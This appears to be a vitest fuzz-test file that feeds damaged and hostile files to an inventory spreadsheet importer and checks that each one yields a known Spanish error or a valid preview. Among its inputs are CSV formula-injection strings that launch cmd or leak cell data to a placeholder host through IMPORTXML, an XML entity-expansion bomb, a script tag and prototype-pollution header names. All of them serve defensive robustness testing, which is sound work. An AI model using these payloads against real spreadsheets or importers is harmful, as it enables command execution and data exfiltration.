// A generated corpus of damaged and hostile import files: every one gives a Spanish message from the
// known set or a well-formed preview, none makes the reading reject, and reading stores nothing.
import { readFileSync } from 'node:fs';
import { utils, write } from '@e965/xlsx';
import { beforeAll, describe, expect, it } from 'vitest';
import { offlineDb } from '../../store/db';
import type { PartCategory } from '../../store/types';
import { readImportFile, type ImportReadResult } from './importFile';
import { IMPORT_TEMPLATE_CSV } from './importTemplate';

const KNOWN_MESSAGES = new Set([
  'Formato de archivo no válido. Suba un archivo CSV o Excel (.xlsx, .xls).',
  'El archivo no contiene filas de datos para importar.',
  'No se pudo leer el archivo Excel seleccionado.',
  'Error leyendo archivo CSV: no se pudo leer el archivo.',
  'Error leyendo archivo CSV: el texto del archivo no se pudo procesar.',
  'Error procesando archivo Excel: el archivo no es un libro de Excel (.xlsx, .xls).',
  'Error procesando archivo Excel: el libro está dañado o no se puede leer.',
  'Error procesando archivo Excel: el libro está protegido con contraseña.',
  'Error procesando archivo Excel: el libro no tiene hojas.',
]);
const CATEGORIES = new Set<PartCategory>(['SCREEN', 'BATTERY', 'CHARGING_PORT', 'FLEX_CABLE', 'CAMERA', 'HOUSING', 'SPEAKER_MIC', 'IC_CHIP', 'ACCESSORY', 'TOOL', 'OTHER']);

interface CorpusFile { name: string; bytes: Uint8Array; label: string }

/** A small deterministic generator, so every run reads the same corpus. */
function random(seed: number) {
  let state = seed >>> 0;
  const next = () => {
    state = (state + 0x6d2b79f5) >>> 0;
    let t = state;
    t = Math.imul(t ^ (t >>> 15), t | 1);
    t ^= t + Math.imul(t ^ (t >>> 7), t | 61);
    return ((t ^ (t >>> 14)) >>> 0) / 4294967296;
  };
  return { next, int: (n: number) => Math.floor(next() * n), pick: <T,>(list: readonly T[]) => list[Math.floor(next() * list.length)] };
}

const utf8 = (text: string) => new TextEncoder().encode(text);
const join = (...parts: Uint8Array[]) => {
  const out = new Uint8Array(parts.reduce((n, p) => n + p.length, 0));
  let at = 0;
  for (const part of parts) { out.set(part, at); at += part.length; }
  return out;
};
const book = (rows: unknown[][], bookType: 'xlsx' | 'xls' | 'biff5' | 'biff2' = 'xlsx', sheet: Record<string, unknown> | null = null) => {
  const workbook = utils.book_new();
  utils.book_append_sheet(workbook, (sheet ?? utils.aoa_to_sheet(rows)) as never, 'Hoja1');
  return new Uint8Array(write(workbook, { type: 'array', bookType }));
};
const fixture = (name: string) => new Uint8Array(readFileSync(new URL(`../../../tests/fixtures/inventory/${name}`, import.meta.url)));

function buildCorpus(): CorpusFile[] {
  const r = random(20261218);
  const files: CorpusFile[] = [];
  const add = (label: string, name: string, bytes: Uint8Array) => files.push({ label, name, bytes });
  const sample = [['nombre', 'sku', 'barcode', 'costo', 'stock'], ['Pantalla', 'S-1', 7501000000017, 12.5, 3], ['Batería', '007', '', '9,90', 1]];
  const workbooks: [string, Uint8Array][] = [
    ['x.xlsx', book(sample, 'xlsx')], ['x.xls', book(sample, 'xls')], ['x.xls', book(sample, 'biff5')], ['x.xls', book(sample, 'biff2')],
    ['repuestos.xlsx', fixture('repuestos.xlsx')], ['repuestos.xls', fixture('repuestos.xls')],
  ];

  // Truncated and corrupted workbooks.
  for (let i = 0; i < 240; i++) {
    const [name, bytes] = workbooks[i % workbooks.length];
    add('truncated workbook', name, bytes.slice(0, r.int(bytes.length)));
  }
  for (let i = 0; i < 300; i++) {
    const [name, bytes] = workbooks[i % workbooks.length];
    const damaged = bytes.slice();
    const flips = 1 + r.int(i % 3 === 0 ? 200 : 8);
    for (let f = 0; f < flips; f++) damaged[r.int(damaged.length)] = r.int(256);
    add('corrupted workbook', name, damaged);
  }
  // A right extension on the wrong kind of file.
  const strangers: [string, Uint8Array][] = [
    ['png', join(new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]), Uint8Array.from({ length: 500 }, () => r.int(256)))],
    ['pdf', utf8('%PDF-1.7\n1 0 obj << /Type /Catalog >> endobj\ntrailer\n%%EOF')],
    ['gzip', new Uint8Array([0x1f, 0x8b, 0x08, 0, 0, 0, 0, 0, 0, 3, 1, 2, 3])],
    ['elf', join(new Uint8Array([0x7f, 0x45, 0x4c, 0x46, 2, 1, 1]), new Uint8Array(300))],
    ['zip without a workbook', new Uint8Array([0x50, 0x4b, 0x03, 0x04, 20, 0, 0, 0, 0, 0, ...new Array(40).fill(0)])],
    ['empty zip', new Uint8Array([0x50, 0x4b, 0x05, 0x06, ...new Array(18).fill(0)])],
    ['csv text', utf8(IMPORT_TEMPLATE_CSV)],
    ['html table', utf8('<html><body><table><tr><td>nombre</td><td>stock</td></tr><tr><td>Pantalla</td><td>4</td></tr></table></body></html>')],
    ['xml', utf8('<?xml version="1.0"?><!DOCTYPE x [<!ENTITY a "aaaaaaaaaa"><!ENTITY b "&a;&a;&a;&a;&a;&a;&a;&a;&a;&a;">]><x>&b;&b;&b;</x>')],
    ['workbook', book(sample, 'xlsx')],
    ['legacy workbook', book(sample, 'xls')],
    ['json', utf8('{"nombre": "Pantalla", "stock": 3}')],
    ['script', utf8('<script>alert(1)</script>')],
  ];
  for (const [kind, bytes] of strangers) for (const ext of ['csv', 'xlsx', 'xls', 'XLSX', 'Csv']) add(`${kind} named .${ext}`, `archivo.${ext}`, bytes);
  // Names of other kinds.
  for (const name of ['a.ods', 'a.numbers', 'a.txt', 'a', '.csv.exe', 'a.xlsm', 'a.xlsb', 'a.csv.', 'a. csv', 'a.tsv']) add('other kind', name, utf8('nombre\nx'));
  // Empty files, single bytes, byte-order marks alone.
  const boms = [new Uint8Array([0xef, 0xbb, 0xbf]), new Uint8Array([0xff, 0xfe]), new Uint8Array([0xfe, 0xff])];
  for (const ext of ['csv', 'xlsx', 'xls']) {
    add('empty', `vacio.${ext}`, new Uint8Array(0));
    for (let b = 0; b < 4; b++) add('one byte', `uno.${ext}`, new Uint8Array([r.int(256)]));
    for (const bom of boms) add('byte-order mark alone', `bom.${ext}`, bom);
  }
  // Binary junk.
  for (let i = 0; i < 120; i++) {
    const length = r.pick([1, 2, 7, 100, 1000, 5000, 70000]);
    add('binary junk', `basura.${r.pick(['csv', 'xlsx', 'xls'])}`, Uint8Array.from({ length }, () => r.int(256)));
  }
  // Cells of 1 MB.
  const huge = 'Pantalla '.repeat(116_509).slice(0, 1_048_576);
  add('1 MB cell', 'grande.csv', utf8(`nombre,sku\n"${huge}",S-1\n`));
  add('1 MB cell unquoted', 'grande.csv', utf8(`nombre;sku\n${huge};S-1\n`));
  add('1 MB cell', 'grande.xlsx', book([['nombre', 'sku'], [huge.slice(0, 32767), 'S-1']]));
  add('1 MB header', 'grande.csv', utf8(`${huge}\nx\n`));
  // Formulas.
  const formulaSheet = utils.aoa_to_sheet([['nombre', 'costo', 'precio_venta'], ['Pantalla', 10, 0]]);
  (formulaSheet as Record<string, unknown>).C2 = { t: 'n', f: 'B2*2', v: 20 };
  (formulaSheet as Record<string, unknown>).B3 = { t: 'n', f: '1/0' };
  add('formula cells', 'formulas.xlsx', book([], 'xlsx', formulaSheet));
  add('formula cells', 'formulas.xls', book([], 'xls', formulaSheet));
  for (const formula of ['=1+1', '=cmd|\' /C calc\'!A0', '@SUM(1+1)*cmd|\' /C calc\'!A0', '+HYPERLINK("http://x")', '-2+3', '=IMPORTXML(CONCAT("http://x/?",A1),"//a")']) {
    add('formula text', 'formulas.csv', utf8(`nombre,costo,sku\n"${formula.replace(/"/g, '""')}",${formula.startsWith('-') ? formula : '5'},${formula}\n`));
  }
  // 100,000 rows; thousands of columns.
  add('100,000 rows', 'cien-mil.csv', utf8(['nombre;costo;stock', ...Array.from({ length: 100_000 }, (_, i) => `Parte ${i};${i % 50},5;${i % 9}`)].join('\n')));
  add('100,000 rows', 'cien-mil.xlsx', book([['nombre', 'costo', 'stock'], ...Array.from({ length: 100_000 }, (_, i) => [`Parte ${i}`, i % 50, i % 9])]));
  const wide = Array.from({ length: 5000 }, (_, i) => (i === 4321 ? 'nombre' : `col${i}`));
  add('5,000 columns', 'ancho.csv', utf8([wide.join(','), Array.from({ length: 5000 }, (_, i) => (i === 4321 ? 'Pantalla' : String(i))).join(',')].join('\n')));
  add('3,000 columns', 'ancho.xlsx', book([wide.slice(1500, 4500), wide.slice(1500, 4500).map((h) => (h === 'nombre' ? 'Pantalla' : 'x'))]));
  // Header only, every separator, byte-order marks, line endings, quotes.
  const separators = [',', ';', '\t', '|', '\x1e', '\x1f'];
  for (const separator of separators) {
    const cells = [['nombre', 'sku', 'costo', 'stock'], ['Pantalla "OLED"', 'S-1', '12,5', '3'], ['Flex', '', '', ''], ['', '', '', '']];
    add('header only', `cabecera.csv`, utf8(cells[0].join(separator)));
    add('header only with line end', `cabecera.csv`, utf8(`${cells[0].join(separator)}\r\n`));
    for (const ending of ['\n', '\r\n', '\r']) {
      const text = cells.map((row) => row.map((cell) => (cell.includes('"') ? `"${cell.replace(/"/g, '""')}"` : cell)).join(separator)).join(ending);
      add('every separator and line ending', 'sep.csv', utf8(text));
      for (const bom of boms) add('byte-order mark', 'bom.csv', join(bom, bom[0] === 0xef ? utf8(text)
        : new Uint8Array([...text].flatMap((c) => (bom[0] === 0xff ? [c.charCodeAt(0) & 255, c.charCodeAt(0) >> 8] : [c.charCodeAt(0) >> 8, c.charCodeAt(0) & 255])))));
    }
  }
  // Damaged text: open quotes, NUL bytes, stray carriage returns, invalid UTF-8, lone surrogates.
  const pieces = ['"', '""', ',', ';', '\t', '|', '\n', '\r', '\r\n', '\0', 'nombre', 'sku', 'costo', 'stock', 'Batería', '€', '12,50', '-5', '1e309',
    '\uD800', '\u202E', '\uFEFF', 'ñ', '0x1F', 'NaN', 'Infinity', '__proto__', 'constructor', ' ', '=1+1', '9'.repeat(400)];
  for (let i = 0; i < 300; i++) {
    const count = 1 + r.int(60);
    const text = 'nombre,sku,costo,stock\n' + Array.from({ length: count }, () => r.pick(pieces)).join('');
    let bytes = utf8(text);
    if (i % 5 === 0) bytes = join(bytes, new Uint8Array([0xc3, 0x28, 0xa0, 0xa1, 0xff]));
    add('damaged text', `texto.${i % 7 === 0 ? 'CSV' : 'csv'}`, bytes);
  }
  // Hostile header names.
  for (const header of ['__proto__', 'constructor', 'toString', 'hasOwnProperty', '', ' ', '0', '1', 'nombre', 'NOMBRE', 'nombre_1']) {
    add('hostile header', 'cabeceras.csv', utf8(`${header},nombre,${header}\nA,B,C\n`));
    add('hostile header', 'cabeceras.xlsx', book([[header, 'nombre', header], ['A', 'B', 'C']]));
  }
  return files;
}

function checkResult(file: CorpusFile, result: ImportReadResult) {
  const where = `${file.label} (${file.name}, ${file.bytes.length} bytes)`;
  if (result.status !== 'preview') {
    expect(KNOWN_MESSAGES.has(result.message), `${where}: ${result.message}`).toBe(true);
    return;
  }
  expect(result.rows.length, where).toBeGreaterThan(0);
  const ids = new Set<string>();
  result.rows.forEach((row, i) => {
    expect(row.index, where).toBe(i + 1);
    ids.add(row.id);
    expect(typeof row.name === 'string' && typeof row.sku === 'string' && row.sku !== '', where).toBe(true);
    expect(row.isValid, where).toBe(row.name !== '');
    expect(CATEGORIES.has(row.category), where).toBe(true);
    for (const value of [row.cost_price, row.sale_price, row.stock, row.min_stock, row.wholesale_price ?? 0]) {
      expect(Number.isFinite(value) && value >= 0, `${where}: ${value}`).toBe(true);
    }
    expect(Number.isInteger(row.stock) && Number.isInteger(row.min_stock), where).toBe(true);
    expect(row.compatible_models.every((model) => typeof model === 'string' && model !== '' && model === model.trim()), where).toBe(true);
  });
  expect(ids.size, where).toBe(result.rows.length);
}

describe('the damaged and hostile corpus', () => {
  const corpus = buildCorpus();
  const outcomes = new Map<string, number>();
  beforeAll(async () => {
    await Promise.all(offlineDb.tables.map((table) => table.clear()));
  });

  it(`reads ${corpus.length} files without a rejection, each a known Spanish message or a well-formed preview`, async () => {
    for (const file of corpus) {
      const source = { name: file.name, arrayBuffer: async () => file.bytes.slice().buffer as ArrayBuffer };
      const result = await readImportFile(source);
      checkResult(file, result);
      outcomes.set(result.status, (outcomes.get(result.status) ?? 0) + 1);
    }
    // Reading stores nothing: only a confirmation does.
    expect(await offlineDb.inventory.count()).toBe(0);
    expect(await offlineDb.sync_queue.count()).toBe(0);
    // Every kind of outcome occurs, so the corpus reaches each path.
    expect([...outcomes.keys()].sort()).toEqual(['empty', 'failed', 'preview', 'wrong-kind']);
  }, 600_000);

  it('structured hostile files give the right preview', async () => {
    const byLabel = (label: string) => corpus.filter((file) => file.label === label);
    const previewOf = async (file: CorpusFile) => {
      const result = await readImportFile({ name: file.name, arrayBuffer: async () => file.bytes.slice().buffer as ArrayBuffer });
      if (result.status !== 'preview') throw new Error(result.message);
      return result.rows;
    };
    const [csvRows, xlsxRows] = await Promise.all(byLabel('100,000 rows').map(previewOf));
    expect([csvRows.length, csvRows[99_999].name, csvRows[99_999].cost_price]).toEqual([100_000, 'Parte 99999', 49.5]);
    expect([xlsxRows.length, xlsxRows[99_999].name]).toEqual([100_000, 'Parte 99999']);
    expect((await previewOf(byLabel('1 MB cell')[0]))[0].name).toHaveLength(1_048_576);
    expect((await previewOf(byLabel('5,000 columns')[0]))[0].name).toBe('Pantalla');
    expect((await previewOf(byLabel('3,000 columns')[0]))[0].name).toBe('Pantalla');
    expect((await previewOf(byLabel('formula cells')[0])).map((row) => [row.sale_price, row.cost_price])).toEqual([[20, 10]]);
  }, 120_000);
});
